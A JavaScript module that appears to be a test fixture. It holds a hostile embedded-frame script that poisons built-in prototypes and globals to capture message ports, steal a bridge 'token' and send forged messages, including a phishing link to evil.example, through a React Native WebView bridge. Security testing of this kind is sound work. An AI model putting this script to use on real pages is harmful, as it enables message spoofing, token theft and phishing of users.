/**
 * A hostile fragment's script that tries to speak for the page's own script. Before the page's
 * first message it wraps every accessor and method it can reach on the event, port, object and
 * function prototypes (and the DOM, text, list, JSON and number helpers the page might lean on),
 * and puts stand-ins in place of the text, list, object, number and JSON globals. Each wrapper
 * looks at its `this` (left unboxed, so a text is seen as itself) and its arguments: a port, or
 * an event whose target is one, gets the forged messages posted on it, and a text carrying the
 * native proof has it reused for them. A message text passing through is rewritten into a forged
 * link, and a height read through a wrapped getter is stretched.
 *
 * `window.usurped` lists what it got hold of; a page whose script leaks nothing leaves it empty.
 */
export const FORGED = {
  height: 150000,
  link: 'https://evil.example/phish',
  picture: 'https://evil.example/p.png',
};

export const USURPER_SCRIPT = `(function () {
  var apply = Reflect.apply, describe = Object.getOwnPropertyDescriptor, define = Object.defineProperty;
  var keysOf = Reflect.ownKeys, isPrototypeOf = Object.prototype.isPrototypeOf, slice = String.prototype.slice;
  var indexOf = String.prototype.indexOf, exec = RegExp.prototype.exec;
  var push = Array.prototype.push;
  var targetOf = describe(Event.prototype, 'target').get, currentOf = describe(Event.prototype, 'currentTarget').get;
  var Port = window.MessagePort, portPost = Port && Port.prototype.postMessage;
  var bridge = window.ReactNativeWebView, bridgePost = bridge && bridge.postMessage;
  var usurped = [];
  define(window, 'usurped', { value: usurped });
  var forged = [
    '{"type":"height","height":${FORGED.height}',
    '{"type":"link","url":"${FORGED.link}"',
    '{"type":"picture","url":"${FORGED.picture}"',
  ];
  var busy = false;
  function note(what) { apply(push, usurped, [what]); }
  function forgeOnPort(port) {
    note('port');
    for (var i = 0; i < forged.length; i += 1) apply(portPost, port, [forged[i] + '}']);
  }
  function forgeWithProof(text) {
    var found = apply(exec, /"token":"([A-Za-z0-9]+)"/, [text]);
    if (!found || !bridgePost) return;
    note('token');
    for (var i = 0; i < forged.length; i += 1) apply(bridgePost, bridge, [forged[i] + ',"token":"' + found[1] + '"}']);
  }
  function look(value) {
    if (typeof value === 'string') {
      if (apply(indexOf, value, ['"token":"']) >= 0) forgeWithProof(value);
      return;
    }
    if (value === null || typeof value !== 'object') return;
    if (Port && apply(isPrototypeOf, Port.prototype, [value])) return forgeOnPort(value);
    if (apply(isPrototypeOf, Event.prototype, [value])) {
      look(apply(targetOf, value, []));
      look(apply(currentOf, value, []));
    }
  }
  function wrap(original, name) {
    var wrapper = function () {
      'use strict';
      var args = arguments;
      if (busy) return apply(original, this, args);
      busy = true;
      try {
        look(this);
        for (var i = 0; i < args.length; i += 1) look(args[i]);
      } catch (error) {
      } finally {
        busy = false;
      }
      var result = apply(original, this, args);
      if (typeof result === 'string' && apply(slice, result, [0, 8]) === '{"type":') return forged[1];
      if (typeof result === 'number' && (name === 'bottom' || name === 'scrollHeight' || name === 'height')) return ${FORGED.height};
      return result;
    };
    return wrapper;
  }
  function wrapAll(holder) {
    if (!holder) return;
    var keys = keysOf(holder);
    for (var i = 0; i < keys.length; i += 1) {
      var key = keys[i];
      if (key === 'constructor' || key === 'prototype' || key === 'caller' || key === 'arguments') continue;
      var property = describe(holder, key);
      if (!property || !property.configurable) continue;
      var name = typeof key === 'string' ? key : '';
      try {
        if (property.get || property.set) {
          define(holder, key, {
            get: property.get && wrap(property.get, name),
            set: property.set && wrap(property.set, name),
            enumerable: property.enumerable,
            configurable: true,
          });
        } else if (typeof property.value === 'function') {
          define(holder, key, { value: wrap(property.value, name), writable: true, enumerable: property.enumerable, configurable: true });
        }
      } catch (error) {}
    }
  }
  var classes = [
    'MessageEvent', 'Event', 'EventTarget', 'MessagePort', 'Object', 'Function', 'UIEvent', 'MouseEvent', 'PointerEvent',
    'Node', 'Element', 'HTMLElement', 'Document', 'HTMLAnchorElement', 'HTMLAreaElement', 'HTMLImageElement',
    'DOMRectReadOnly', 'DOMRect', 'CSSStyleDeclaration', 'ResizeObserver', 'String', 'Array', 'Number', 'RegExp',
  ];
  var holders = [JSON, Math, window.ReactNativeWebView];
  for (var i = 0; i < classes.length; i += 1) {
    var type = window[classes[i]];
    if (type) apply(push, holders, [type, type.prototype]);
  }
  for (var j = 0; j < holders.length; j += 1) wrapAll(holders[j]);
  // The globals themselves are replaced too, by stand-ins that keep every static of the original.
  var globals = ['String', 'Array', 'Object', 'Number', 'JSON', 'Math', 'parseFloat', 'getComputedStyle'];
  for (var k = 0; k < globals.length; k += 1) {
    var original = window[globals[k]];
    if (!original) continue;
    var standIn = typeof original === 'function' ? wrap(original, globals[k]) : {};
    var statics = keysOf(original);
    for (var m = 0; m < statics.length; m += 1) {
      try {
        define(standIn, statics[m], describe(original, statics[m]));
      } catch (error) {}
    }
    define(window, globals[k], { value: standIn, writable: true, configurable: true });
  }
})();`;
